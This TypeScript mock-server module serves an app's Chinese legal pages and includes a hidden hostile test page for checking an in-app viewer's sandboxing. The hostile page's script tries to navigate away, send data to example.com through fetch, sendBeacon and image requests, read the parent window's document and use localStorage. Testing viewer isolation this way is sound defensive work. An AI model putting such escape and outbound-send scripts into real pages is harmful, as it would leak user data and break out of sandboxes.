// The service's five legal pages, served at the root path /protocol/<name>.html (the dev
// server mounts /protocol next to /api), standing in for the service's own web host: the app reads
// them with CORS and no credentials, from an origin of their own. A hostile page and a redirect
// test the viewer.
import { rawReply } from "../envelope.ts";
import { defineModule } from "../world.ts";

/**
 * Turns the LEGAL_PAGES table into complete HTML documents and serves each at its own path.
 * legalPageHtml builds a document once, while the routes are being registered, and legalReply
 * wraps the finished string with its content type and CORS header on each request. Two extra
 * routes outside the table give a page full of ways to leave the viewer and a bare redirect. The
 * module keeps no world state, so requests can come in any order.
 */
interface LegalPage {
  readonly name: string;
  readonly title: string;
  readonly sections: readonly (readonly [string, string])[];
}

/**
 * Adding an entry is enough to publish a page: its route and the links to it from the other pages
 * are derived from this table. The order here is the order of those links.
 */
const LEGAL_PAGES: readonly LegalPage[] = [
  {
    name: "tos",
    title: "栗舟用户服务协议",
    sections: [
      [
        "一、协议的范围",
        "本协议是您与栗舟之间关于使用栗舟各项服务所订立的协议。您注册、登录或使用栗舟，即视为您已阅读并同意本协议。",
      ],
      [
        "二、账号注册与使用",
        "您须使用本人的中国大陆手机号码注册账号，并妥善保管账号。账号仅限本人使用，不得转让、出借。",
      ],
      ["三、用户行为规范", "您发布的内容应当遵守法律法规和《栗舟社区行为规范》，不得发布违法违规信息。"],
      ["四、账号注销", "您可在应用内申请注销账号。注销申请提交后进入注销保护期，保护期内您可以随时解除注销。"],
    ],
  },
  {
    name: "privacy",
    title: "栗舟用户隐私政策",
    sections: [
      [
        "一、我们收集的信息",
        "为提供注册、登录和浏览服务，我们需要收集您的手机号码。其他信息仅在您使用对应功能并授权后收集。",
      ],
      ["二、信息的使用", "我们收集的信息仅用于提供和改进服务、保障账号和系统安全，不用于个性化推荐或广告追踪。"],
      ["三、信息的存储", "您的个人信息在中华人民共和国境内存储和处理，不向境外提供。"],
      ["四、您的权利", "您可以在应用内查看、更正和删除您的个人信息，也可以注销账号。"],
    ],
  },
  {
    name: "pii",
    title: "栗舟已收集个人信息清单",
    sections: [
      ["账号信息", "手机号码：用于注册、登录和账号安全。"],
      ["资料信息", "昵称、头像、性别、生日、兴趣：由您在注册或编辑资料时填写，用于展示个人资料。"],
      ["设备信息", "设备型号、操作系统版本、应用版本号、网络类型：在您同意隐私政策后收集，用于安全风控和故障排查。"],
    ],
  },
  {
    name: "share",
    title: "栗舟第三方信息共享清单",
    sections: [
      ["短信验证服务", "用途：发送登录验证码。共享信息：手机号码。"],
      ["即时通讯服务", "用途：提供私信功能。共享信息：用户标识、私信内容。"],
      ["云存储服务", "用途：存储您上传的图片。共享信息：您上传的图片。"],
      ["内容安全服务", "用途：识别违法违规内容。共享信息：您发布的文字和图片。"],
    ],
  },
  {
    name: "norms",
    title: "栗舟社区行为规范",
    sections: [
      ["一、友善交流", "尊重他人，理性表达，不发布攻击、歧视、骚扰他人的内容。"],
      ["二、真实分享", "分享真实的校园与生活，不发布虚假信息，不冒充他人。"],
      ["三、合法合规", "不发布违法违规、色情低俗、暴力血腥等内容。违反规范的内容将被处理。"],
    ],
  },
];

/**
 * Replaces in a single pass, so the ampersands it inserts aren't escaped again: "a<b&c" gives
 * "a&lt;b&amp;c". The pattern matches just the four keys of the map, so the fallback to c serves
 * the type checker.
 */
function escapeHtml(text: string): string {
  return text.replace(/[&<>"]/g, (c) => ({ "&": "&amp;", "<": "&lt;", ">": "&gt;", '"': "&quot;" })[c] ?? c);
}

/**
 * Titles, headings and paragraphs are escaped as plain text, so markup written in the table would
 * show up literally. `name` goes into the links as it is and must therefore hold just characters
 * that are valid in a URL path.
 */
function legalPageHtml(page: LegalPage): string {
  // Compares by identity, so page has to be the object from LEGAL_PAGES itself; a copy would get a
  // link to itself under 相关文档.
  const others = LEGAL_PAGES.filter((p) => p !== page)
    .map((p) => `<li><a href="/protocol/${p.name}.html">${escapeHtml(p.title)}</a></li>`)
    .join("");
  // Each pair is a heading and one paragraph. An empty sections list would still give a valid page
  // with the title, dates and links.
  const sections = page.sections.map(([h, p]) => `<h2>${escapeHtml(h)}</h2><p>${escapeHtml(p)}</p>`).join("");
  return `<!doctype html>
<html lang="zh-CN">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${escapeHtml(page.title)}</title>
<style>
body { margin: 0; padding: 16px 20px 32px; font-family: "PingFang SC", "Noto Sans CJK SC", sans-serif; color: #222; background: #fff; line-height: 1.7; }
h1 { font-size: 20px; margin: 8px 0 16px; }
h2 { font-size: 16px; margin: 20px 0 6px; }
p, li { font-size: 14px; }
a { color: #2f6fde; }
</style>
</head>
<body>
<h1>${escapeHtml(page.title)}</h1>
<p>更新日期：2026年1月1日　生效日期：2026年1月1日</p>
${sections}
<h2>相关文档</h2>
<ul>${others}</ul>
<p><a href="https://example.com/" id="outside-link">访问外部网站</a></p>
</body>
</html>
`;
}

/** Every way a page may try to take the viewer elsewhere, and a look at the window around it. */
const HOSTILE_LEGAL_PAGE = `<!doctype html>
<html lang="zh-CN">
<head><meta charset="utf-8"><title>敌意页面</title></head>
<body>
<h1>敌意页面</h1>
<p><a href="https://example.com/plain">普通外链</a></p>
<p><a href="/protocol/privacy.html">站内链接</a></p>
<p><a href="/protocol/__redirect">重定向链接</a></p>
<svg width="160" height="30"><a href="https://example.com/svg"><text x="0" y="20">SVG链接</text></a></svg>
<p><img usemap="#map" width="160" height="30" alt="热区图" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7"><map name="map"><area shape="rect" coords="0,0,160,30" href="https://example.com/area" alt="图像热区"></map></p>
<div id="shadow-host"></div>
<p><button id="script-away" type="button">脚本跳转</button></p>
<p><button id="script-send" type="button">脚本外发</button></p>
<p><img alt="外站图片" width="16" height="16" src="https://example.com/pixel.png"></p>
<p id="parent-access"></p>
<script>
  const root = document.getElementById("shadow-host").attachShadow({ mode: "open" });
  root.innerHTML = '<a href="https://example.com/shadow">影子链接</a>';
  document.getElementById("script-away").addEventListener("click", () => { location.href = "https://example.com/script"; });
  document.getElementById("script-send").addEventListener("click", () => {
    fetch("https://example.com/fetch", { method: "POST", body: "x" }).catch(() => {});
    navigator.sendBeacon("https://example.com/beacon", "x");
    new Image().src = "https://example.com/image.png";
  });
  let outcome;
  try { outcome = "read " + parent.document.title; } catch (error) { outcome = "blocked " + error.name; }
  try { localStorage.setItem("x", "1"); outcome += ", storage open"; } catch (error) { outcome += ", storage blocked"; }
  document.getElementById("parent-access").textContent = outcome;
</script>
</body>
</html>
`;

// Public documents, read without credentials: any origin may read them.
const legalReply = (status: number, html: string) => ({
  ...rawReply(status, html, "text/html; charset=utf-8"),
  headers: { "content-type": "text/html; charset=utf-8", "access-control-allow-origin": "*" },
});

export const legalModule = defineModule({
  name: "legal",
  seed: () => ({}),
  routes(router) {
    for (const page of LEGAL_PAGES) {
      // Built outside the handler, so requests for a page share one string, and a later change to
      // the table wouldn't show until the routes are registered again.
      const html = legalPageHtml(page);
      router.get(`/protocol/${page.name}.html`, () => legalReply(200, html));
    }
    // Not in LEGAL_PAGES, so no regular page links to it; a test has to open it by its path. It
    // gets the same headers as the real pages, so the viewer loads it the same way.
    router.get("/protocol/__hostile.html", () => legalReply(200, HOSTILE_LEGAL_PAGE));
    // Built by hand because legalReply sets no location header. The CORS header is repeated since
    // a browser making a cross-origin fetch checks the redirect response too, and without it the
    // fetch would fail here instead of trying to follow the location.
    router.get("/protocol/__redirect", () => ({
      status: 302,
      body: null,
      raw: "",
      headers: { location: "https://example.com/redirected", "access-control-allow-origin": "*" },
    }));
  },
});
